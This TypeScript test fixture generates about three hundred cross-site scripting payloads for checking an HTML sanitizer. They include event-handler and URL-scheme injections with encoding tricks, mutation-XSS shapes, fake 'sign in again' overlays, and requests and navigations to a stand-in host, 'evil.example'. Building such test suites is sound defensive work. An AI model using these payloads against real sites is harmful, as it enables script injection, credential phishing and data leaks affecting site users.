/**
 * Hostile markup for the sanitizer's tests, made here rather than taken from a list: carriers
 * (HTML, SVG and MathML shapes) × ways to run code × address schemes and their encodings, plus the
 * known mutation shapes (nested forms, noscript, comments and CDATA in foreign content). Each
 * payload calls `__pwned(id)` (or opens a dialog, navigates, or asks an outside host) when it
 * works, so a test can tell which one got through.
 */
export interface Payload {
  id: number;
  html: string;
}

/** A host that is never reached: a request to it means markup got out. */
export const OUTSIDE = 'evil.example';

type Carrier = (code: string) => string;
type AddressCarrier = (url: string) => string;

// Ways to run `code` from an element: event handlers and the elements that fire them unasked.
const HANDLER_CARRIERS: Carrier[] = [
  (c) => `<img src=x onerror="${c}">`,
  (c) => `<IMG SRC=x ONERROR=${c}>`,
  (c) => `<img src=x onerror=&#x61;${c.slice(1)}>`,
  (c) => `<svg onload="${c}"></svg>`,
  (c) => `<svg><animate onbegin="${c}" attributeName=x dur=1s></svg>`,
  (c) => `<body onload="${c}">`,
  (c) => `<input autofocus onfocus="${c}">`,
  (c) => `<select autofocus onfocus="${c}"></select>`,
  (c) => `<textarea autofocus onfocus="${c}"></textarea>`,
  (c) => `<details open ontoggle="${c}"><summary>x</summary></details>`,
  (c) => `<video><source onerror="${c}"></video>`,
  (c) => `<audio src=x onerror="${c}"></audio>`,
  (c) => `<marquee onstart="${c}">x</marquee>`,
  (c) => `<div onmouseover="${c}" style="position:fixed;inset:0">x</div>`,
  (c) => `<p onpointerenter="${c}">x</p>`,
  (c) => `<style>@keyframes k{}</style><p style="animation-name:k" onanimationstart="${c}">x</p>`,
  (c) => `<script>${c}</script>`,
  (c) => `<scr<script>ipt>${c}</scr</script>ipt>`,
  (c) => `<iframe srcdoc="<script>parent.${c}</script>"></iframe>`,
  (c) => `<object data="data:text/html,<script>parent.${c}</script>"></object>`,
  (c) => `<math><maction actiontype=statusline onclick="${c}">x</maction></math>`,
  (c) => `<svg><foreignObject><img src=x onerror="${c}"></foreignObject></svg>`,
  (c) => `<svg><script>${c}</script></svg>`,
  (c) => `<template><img src=x onerror="${c}"></template>`,
  (c) => `<img src=x:x onerror="${c}" />`,
];

const CODES: ((id: number) => string)[] = [
  (id) => `__pwned(${id})`,
  (id) => `top['__pw'+'ned'](${id})`,
  (id) => `alert(${id})`,
  (id) => `location='https://${OUTSIDE}/run/${id}'`,
];

// Elements that follow, load or submit an address.
const ADDRESS_CARRIERS: AddressCarrier[] = [
  (u) => `<a href="${u}">link</a>`,
  (u) => `<A HREF="${u}" TARGET="_top">LINK</A>`,
  (u) => `<a href="${u}" target="_self" download>link</a>`,
  (u) => `<img src="${u}">`,
  (u) => `<iframe src="${u}"></iframe>`,
  (u) => `<embed src="${u}">`,
  (u) => `<form action="${u}"><button>go</button></form>`,
  (u) => `<form><button formaction="${u}">go</button></form>`,
  (u) => `<svg><a xlink:href="${u}"><text y=20>svg link</text></a></svg>`,
  (u) => `<svg><a><animate attributeName=href values="${u}"/><text y=20>x</text></a></svg>`,
  (u) => `<math href="${u}"><mi>math link</mi></math>`,
  (u) =>
    `<img usemap="#m${u.length}"><map name="m${u.length}"><area href="${u}" shape=default></map>`,
  (u) => `<meta http-equiv="refresh" content="0;url=${u}">`,
  (u) => `<base href="${u}"><a href="x">based</a>`,
];

const ADDRESSES: ((id: number) => string)[] = [
  (id) => `javascript:__pwned(${id})`,
  (id) => `JaVaScRiPt:__pwned(${id})`,
  (id) => ` \u0001javascript:__pwned(${id})`,
  (id) => `java&#x09;script:__pwned(${id})`,
  (id) => `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;__pwned(${id})`,
  (id) => `javascript&colon;__pwned(${id})`,
  (id) => `data:text/html,<script>top.__pwned(${id})</script>`,
  (id) => `data:text/html;base64,${btoa(`<script>top.__pwned(${id})</script>`)}`,
  (id) => `vbscript:__pwned(${id})`,
  (id) => `http://${OUTSIDE}/http/${id}`,
  (id) => `//${OUTSIDE}/relative/${id}`,
];

// Markup that changes meaning when it is parsed again, and markup that dresses up as the app.
const MUTATIONS: Carrier[] = [
  (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c}>`,
  (c) => `<noscript><p title="</noscript><img src=x onerror=${c}>">`,
  (c) => `<svg></p><style><a id="</style><img src=1 onerror=${c}>">`,
  (c) =>
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${c}&gt;">`,
  (c) => `<svg><![CDATA[><img src=x onerror=${c}>]]></svg>`,
  (c) => `<math><![CDATA[</math><img src=x onerror=${c}>]]>`,
  (c) => `<!--><img src=x onerror=${c}>-->`,
  (c) => `<!-- --!><img src=x onerror=${c}> -->`,
  (c) => `<svg><style><img src=x onerror=${c}></style></svg>`,
  (c) => `<math><style><img src=x onerror=${c}></style></math>`,
  (c) => `<form id=f1><form><input form=f1 type=image src=x onerror=${c}></form></form>`,
  (c) => `<xmp><p title="</xmp><img src=x onerror=${c}>">`,
  (c) => `<textarea><p title="</textarea><img src=x onerror=${c}>"></textarea>`,
  (c) => `<title><img src=x onerror=${c}></title>`,
  (c) => `<svg><title><img src=x onerror=${c}></title></svg>`,
  (c) => `<table><caption><svg><desc><img src=x onerror=${c}></desc></svg></caption></table>`,
];

// Markup that reaches for the app's own look, names, or outside hosts without running code.
const DRESSED: string[] = [
  '<div class="popup-backdrop"><div class="popup" style="position:fixed;inset:0;z-index:50000;background:#fff">Session expired: sign in again</div></div>',
  '<p id="app">x</p><p id="tab-button-home">y</p><p name="FBEmail">z</p>',
  '<ion-alert is-open header="Sign in again"></ion-alert>',
  '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999">cover</div>',
  `<p style="background:url(http://${OUTSIDE}/css)">css</p>`,
  `<style>@import url(http://${OUTSIDE}/import);</style>`,
  `<link rel=stylesheet href="http://${OUTSIDE}/sheet.css">`,
  `<img srcset="http://${OUTSIDE}/srcset 2x">`,
  `<table background="http://${OUTSIDE}/background"><tr><td>t</td></tr></table>`,
  `<video poster="http://${OUTSIDE}/poster"></video>`,
  `<input type=image src="http://${OUTSIDE}/input">`,
  `<svg><image href="http://${OUTSIDE}/svgimage"/></svg>`,
  `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='x' onerror='top.__pwned(0)'/></svg>#x"/></svg>`,
  '<a href="/tab/profile">inside link</a>',
  '<form name="getElementById"><input name="body"></form><img name="cookie">',
  '<p data-lang="enUS" aria-hidden="true" role="button" tabindex="0">own attributes</p>',
];

/** Every payload, numbered from 1; about three hundred. */
export function hostilePayloads(): Payload[] {
  const html: string[] = [];
  const next = () => html.length + 1;
  for (const carrier of HANDLER_CARRIERS)
    for (const code of CODES) html.push(carrier(code(next())));
  for (const carrier of ADDRESS_CARRIERS) {
    for (const address of ADDRESSES) html.push(carrier(address(next())));
  }
  for (const carrier of MUTATIONS) {
    html.push(carrier(`__pwned(${next()})`));
    html.push(carrier(`alert(${next()})`));
  }
  html.push(...DRESSED);
  return html.map((markup, i) => ({ id: i + 1, html: markup }));
}

/** The tags and attributes that cleaned markup may hold: anything else means a payload got through. */
export const CLEAN_TAGS = new Set(
  'a abbr b blockquote br caption cite code dd del div dl dt em figcaption figure h1 h2 h3 h4 h5 h6 hr i img ins kbd li mark ol p pre q s small span strong sub sup table tbody td tfoot th thead tr u ul'.split(
    ' ',
  ),
);
export const CLEAN_ATTRS = new Set(
  'href src alt title width height colspan rowspan dir rel referrerpolicy'.split(' '),
);
